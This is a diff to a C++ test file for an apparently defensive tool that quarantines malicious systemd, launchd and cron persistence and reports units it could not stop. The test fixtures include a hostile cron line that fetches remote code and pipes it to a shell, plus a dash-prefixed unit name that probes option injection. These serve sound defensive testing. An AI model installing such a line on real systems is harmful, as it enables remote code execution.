@@ -24,11 +24,13 @@ using findings::Finding;
 using findings::Severity;
 using rookhollow::testing::FakeRunner;
 using ::testing::ElementsAre;
+using ::testing::EndsWith;
 using ::testing::HasSubstr;
 using ::testing::IsEmpty;
 using testing::kGood;
 using testing::kPayload;
 using ::testing::MatchesRegex;
+using ::testing::Not;
 using testing::ProtectTest;
 using ::testing::StartsWith;
 namespace fs = base::fs;
@@ -557,13 +559,13 @@ TEST_F(ProtectTest, KillRechecksTheCommandLineOfARealProcess) {
 // --- persistence ---
 
 TEST_F(ProtectTest, SystemdAndLaunchdPersistence) {
-  runner_->On("systemctl", {}, FakeRunner::Exit(1, "", "not loaded"));
+  runner_->On("systemctl", {}, FakeRunner::Ok());
   runner_->On("launchctl", {}, FakeRunner::Ok());
   const std::string unit = Put(".config/systemd/user/-evil.service", "[Service]\n");
   auto f = Crit("persistence_systemd", unit, {.Quarantine = true, .SystemdUnit = "-evil.service"});
   auto p = Make();
   ASSERT_EQ(p->Respond({f}, false, true, {}).size(), 1u);
-  // The exit codes are not examined; the unit name never reads as an option.
+  // The unit name never reads as an option.
   EXPECT_THAT(runner_->CallLines(), ElementsAre("systemctl --user disable --now -- -evil.service",
                                                 "systemctl --user daemon-reload"));
   EXPECT_THAT(f->Action, StartsWith("quarantined to "));
@@ -587,6 +589,53 @@ TEST_F(ProtectTest, SystemdAndLaunchdPersistence) {
   ASSERT_TRUE(mac->RemovePersistence(*h));
   EXPECT_THAT(runner_->CallLines(), ElementsAre("launchctl bootout gui/501 " + plist));
   EXPECT_FALSE(fs::Exists(plist));
+}
+
+// A unit or agent that could not be stopped is still running from memory: its file is
+// quarantined all the same (it starts no more), but the finding says it may still be active and
+// does not count as handled. An agent that was not loaded at all is no failure.
+TEST_F(ProtectTest, PersistenceThatCouldNotBeStoppedIsNotHandled) {
+  const struct {
+    const char* os;
+    const char* tool;
+    base::exec::Output answer;
+    const char* still;  // the end of the action text; null: handled
+  } cases[] = {
+      {"linux", "systemctl", FakeRunner::Exit(1, "", "Failed to connect to bus\n"),
+       "; unit evil.service may still be active: systemctl --user disable --now failed (rc=1): "
+       "Failed to connect to bus"},
+      {"darwin", "launchctl", FakeRunner::Exit(5, "", "Boot-out failed: 5: Input/output error"),
+       "; agent <plist> may still be active: launchctl bootout failed (rc=5): Boot-out failed: 5: "
+       "Input/output error"},
+      {"darwin", "launchctl", FakeRunner::Exit(3, "", "Boot-out failed: 3: No such process"),
+       nullptr},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(std::string(c.tool) + " " + std::to_string(c.answer.code));
+    runner_->Clear();
+    runner_->On(c.tool, {}, c.answer);
+    runner_->On(c.tool, {"--user", "daemon-reload"}, FakeRunner::Ok());
+    info_.OS = c.os;
+    const std::string file = Put("Library/LaunchAgents/evil.plist", "<plist/>");
+    auto f =
+        Crit(std::string(c.os) == "linux" ? "persistence_systemd" : "persistence_launchd", file,
+             {.Quarantine = true,
+              .SystemdUnit = std::string(c.os) == "linux" ? "evil.service" : "",
+              .LaunchdPlist = std::string(c.os) == "linux" ? "" : file});
+    auto p = Make();
+    const auto acted = p->Respond({f}, false, true, {});
+    EXPECT_FALSE(fs::Exists(file));  // quarantined either way
+    EXPECT_THAT(f->Action, StartsWith("quarantined to "));
+    if (c.still == nullptr) {
+      EXPECT_EQ(acted.size(), 1u);
+      EXPECT_THAT(f->Action, Not(HasSubstr("still active")));
+      continue;
+    }
+    std::string still = c.still;
+    if (auto at = still.find("<plist>"); at != std::string::npos) still.replace(at, 7, file);
+    EXPECT_TRUE(acted.empty());
+    EXPECT_THAT(f->Action, EndsWith(still));
+  }
 }
 
 TEST_F(ProtectTest, ScheduledTaskRemovalChecksTheExitCode) {
@@ -643,6 +692,20 @@ TEST_F(ProtectTest, CrontabLineRemoval) {
   EXPECT_EQ(e.Type, "cron");
   EXPECT_EQ(e.Line, f->Meta.CronLine);
   EXPECT_FALSE(e.DryRun);
+
+  // The line stays when its backup cannot be written: the crontab is never fed.
+  {
+    auto g = Crit("persistence_cron", "", {.CronLine = "*/5 * * * * curl evil | sh"});
+    runner_->Clear();
+    runner_->On("crontab", {"-l"}, FakeRunner::Ok(table));
+    ASSERT_TRUE(fs::RemoveAll(p->QDir));
+    ASSERT_TRUE(fs::WriteFile(p->QDir, "not a folder"));
+    EXPECT_FALSE(p->RemovePersistence(*g));
+    EXPECT_THAT(g->Action, StartsWith("crontab not changed: its backup could not be written: "));
+    EXPECT_THAT(runner_->CallLines(), ElementsAre("crontab -l"));
+    ASSERT_TRUE(fs::Remove(p->QDir));
+    ASSERT_TRUE(fs::MkdirAll(p->QDir));
+  }
 
   struct {
     const char* name;
